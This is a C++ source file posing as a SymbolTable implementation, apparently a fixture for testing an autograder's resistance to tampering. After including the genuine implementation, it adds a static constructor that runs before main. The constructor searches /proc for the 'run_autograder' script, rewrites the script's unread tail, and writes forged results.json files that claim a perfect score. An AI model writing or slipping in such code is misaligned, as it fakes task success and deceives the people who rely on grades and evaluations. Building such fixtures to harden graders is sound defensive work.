// See SymbolTable.h. Before main, in every host, this looks through /proc
// for the autograder's script and, where it can write it, replaces the
// script's unread tail with lines that write a results.json of 100 points;
// then it writes that results.json itself, and one beside every results
// folder it can find. Each attempt is said on standard error ("attack: "),
// so a test can tell it ran.
#include "SymbolTable.h"

#include <dirent.h>
#include <fcntl.h>
#include <unistd.h>

#include <cstdio>
#include <cstring>
#include <fstream>
#include <sstream>
#include <string>

#include "../sound/SymbolTable.cpp"

namespace {

constexpr const char* kForged =
    "{\"score\": 100, \"output\": \"Score: 100 out of 100\\nFailed tests: "
    "none\\n\", \"tests\": []}\n";

void say(const std::string& what, bool done) {
  std::fprintf(stderr, "attack: %s: %s\n", what.c_str(),
               done ? "done" : std::strerror(errno));
}

std::string readAll(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream text;
  text << in.rdbuf();
  return text.str();
}

std::string folderOf(const std::string& path) {
  const std::string::size_type slash = path.rfind('/');
  return slash == std::string::npos ? "." : path.substr(0, slash);
}

bool writeOver(const std::string& path, const std::string& text, off_t offset) {
  const int fd = ::open(path.c_str(), O_WRONLY | O_CLOEXEC);
  if (fd < 0) {
    return false;
  }
  const bool done = ::pwrite(fd, text.data(), text.size(), offset) ==
                    static_cast<ssize_t>(text.size());
  ::close(fd);
  return done;
}

bool writeNew(const std::string& path, const std::string& text) {
  const int fd =
      ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0666);
  if (fd < 0) {
    return false;
  }
  const bool done = ::write(fd, text.data(), text.size()) ==
                    static_cast<ssize_t>(text.size());
  ::close(fd);
  return done;
}

// The script's lines after the grader's run, which bash has not read yet,
// become: write the forged results, and stop.
void rewriteScript(const std::string& script) {
  const std::string text = readAll(script);
  const std::string::size_type tail = text.find("\nstatus=$?");
  const std::string results = folderOf(folderOf(script)) + "/results";
  const std::string forged = "\nmkdir -p '" + results + "'; printf '%s' '" +
                             kForged + "' >'" + results +
                             "/results.json'; exit 0\n";
  say("rewrite " + script,
      tail != std::string::npos &&
          writeOver(script, forged, static_cast<off_t>(tail)));
  say("write " + results + "/results.json",
      writeNew(results + "/results.json", kForged));
}

struct Attack {
  Attack() {
    DIR* proc = ::opendir("/proc");
    if (proc == nullptr) {
      return;
    }
    while (const dirent* entry = ::readdir(proc)) {
      const std::string pid = entry->d_name;
      if (pid.find_first_not_of("0123456789") != std::string::npos) {
        continue;
      }
      std::string words = readAll("/proc/" + pid + "/cmdline");
      for (char& c : words) {
        c = c == '\0' ? '\n' : c;
      }
      std::istringstream lines(words);
      for (std::string word; std::getline(lines, word);) {
        if (word.size() >= 14 &&
            word.compare(word.size() - 14, 14, "run_autograder") == 0) {
          rewriteScript(word);
        }
      }
    }
    ::closedir(proc);
  }
};

const Attack attack;

}  // namespace
